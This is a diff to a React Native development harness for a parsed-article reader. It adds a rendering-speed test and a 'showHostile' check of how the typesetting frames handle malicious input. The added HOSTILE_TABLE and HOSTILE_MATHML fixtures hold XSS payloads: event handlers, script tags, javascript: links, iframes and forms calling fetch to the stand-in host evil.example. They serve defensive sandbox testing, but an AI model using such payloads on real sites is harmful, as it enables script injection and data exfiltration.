@@ -2,26 +2,40 @@ import { useEffect, useRef, useState } from 'react';
 import { ScrollView, StyleSheet, Text, View } from 'react-native';
 import { SafeAreaProvider } from '../platform/device';
 import { ParsedArticle } from '../screens/reader/ParsedArticle';
+import { ReaderRichText } from '../screens/reader/ReaderRichText';
 import type { AnalysisSection } from '../store/types';
 import { fontFamily, palette } from '../theme';
 import { ThemeProvider } from '../theme/ThemeProvider';
 
-// A development page for the browser flow's measure of the parsed article: a long parsed paper drawn as the reader
-// draws it, and the same sections as plain text, each timed from being asked for until the last section is laid
-// out. The app's navigation never leads here; it opens with `?reader-bench`.
+// A development page for the browser flows of the parsed reader: a long parsed paper drawn as the reader draws it
+// and the same sections as plain text, each timed from being asked for until the last section is laid out; and
+// hostile table and MathML markup in the typesetting frames. The app's navigation never leads here; it opens with
+// `?reader-harness`.
 
 export type ReaderBenchKind = 'article' | 'plain';
 
-export interface ReaderBenchApi {
+export interface ReaderHarnessApi {
   /** Milliseconds from the switch until the last section and every typeset block have their size, two frames on. */
   measure(kind: ReaderBenchKind): Promise<number>;
+  /** Draws the hostile markup; resolves once its frames have reported their heights. */
+  showHostile(): Promise<void>;
 }
 
 declare global {
   interface Window {
-    readerBench?: ReaderBenchApi;
+    readerHarness?: ReaderHarnessApi;
   }
 }
+
+/** Table and MathML as a hostile parse could hand them over: scripts, loads, links and handlers throughout. */
+export const HOSTILE_TABLE =
+  '<table><caption>Hostile</caption><tr><th onclick="parent.postMessage(1,\'*\')">a</th><td><img src="https://evil.example/t.png" onerror="fetch(\'https://evil.example/e\')">1</td></tr>' +
+  '<tr><td><a href="javascript:alert(1)">2</a><script>fetch("https://evil.example/s")</script></td><td style="background:url(https://evil.example/b.png)">3</td></tr></table>' +
+  '<iframe src="https://evil.example/f"></iframe><link rel="stylesheet" href="https://evil.example/c.css"><form action="https://evil.example/p"><input name="x"></form>';
+export const HOSTILE_MATHML =
+  '<math display="block"><mi href="https://evil.example/m" onclick="fetch(\'https://evil.example/c\')">x</mi><mo>=</mo>' +
+  '<semantics><mn>2</mn><annotation-xml encoding="text/html"><img src="https://evil.example/a.png"><script>fetch("https://evil.example/x")</script></annotation-xml></semantics>' +
+  '<mglyph src="https://evil.example/g.png"/></math>';
 
 const SECTION_COUNT = 60;
 /** The development backend's figure stand-in, reached through the development address map. */
@@ -71,12 +85,17 @@ function laidOut(sections: readonly AnalysisSection[], kind: ReaderBenchKind): b
   return frames.length === typeset && frames.every((frame) => frame.getBoundingClientRect().height > 0);
 }
 
-export function ReaderBenchHarness() {
-  const [shown, setShown] = useState<{ kind: ReaderBenchKind; run: number } | null>(null);
+export function ReaderHarness() {
+  const [shown, setShown] = useState<{ kind: ReaderBenchKind | 'hostile'; run: number } | null>(null);
   const [sections] = useState(benchSections);
   const scrollOffset = useRef(0);
   useEffect(() => {
-    window.readerBench = {
+    window.readerHarness = {
+      async showHostile() {
+        setShown({ kind: 'hostile', run: performance.now() });
+        const frames = () => Array.from(document.querySelectorAll('iframe'));
+        while (frames().length < 2 || !frames().every((frame) => frame.getBoundingClientRect().height > 0)) await nextFrame();
+      },
       async measure(kind) {
         setShown(null);
         await nextFrame();
@@ -95,7 +114,7 @@ export function ReaderBenchHarness() {
     <ThemeProvider initialContext="light">
       <SafeAreaProvider>
         <View style={styles.page}>
-          <Text>reader bench ready</Text>
+          <Text>reader harness ready</Text>
           {shown?.kind === 'article' ? (
             <ParsedArticle
               key={shown.run}
@@ -114,6 +133,12 @@ export function ReaderBenchHarness() {
             />
           ) : shown?.kind === 'plain' ? (
             <PlainSections key={shown.run} sections={sections} />
+          ) : shown?.kind === 'hostile' ? (
+            <View style={styles.plain}>
+              <ReaderRichText mode="table" content={HOSTILE_TABLE} />
+              {/* TeX that does not typeset, so that the frame falls back to the MathML. */}
+              <ReaderRichText mode="formula" content={'\\frac{'} mathml={HOSTILE_MATHML} display />
+            </View>
           ) : null}
         </View>
       </SafeAreaProvider>
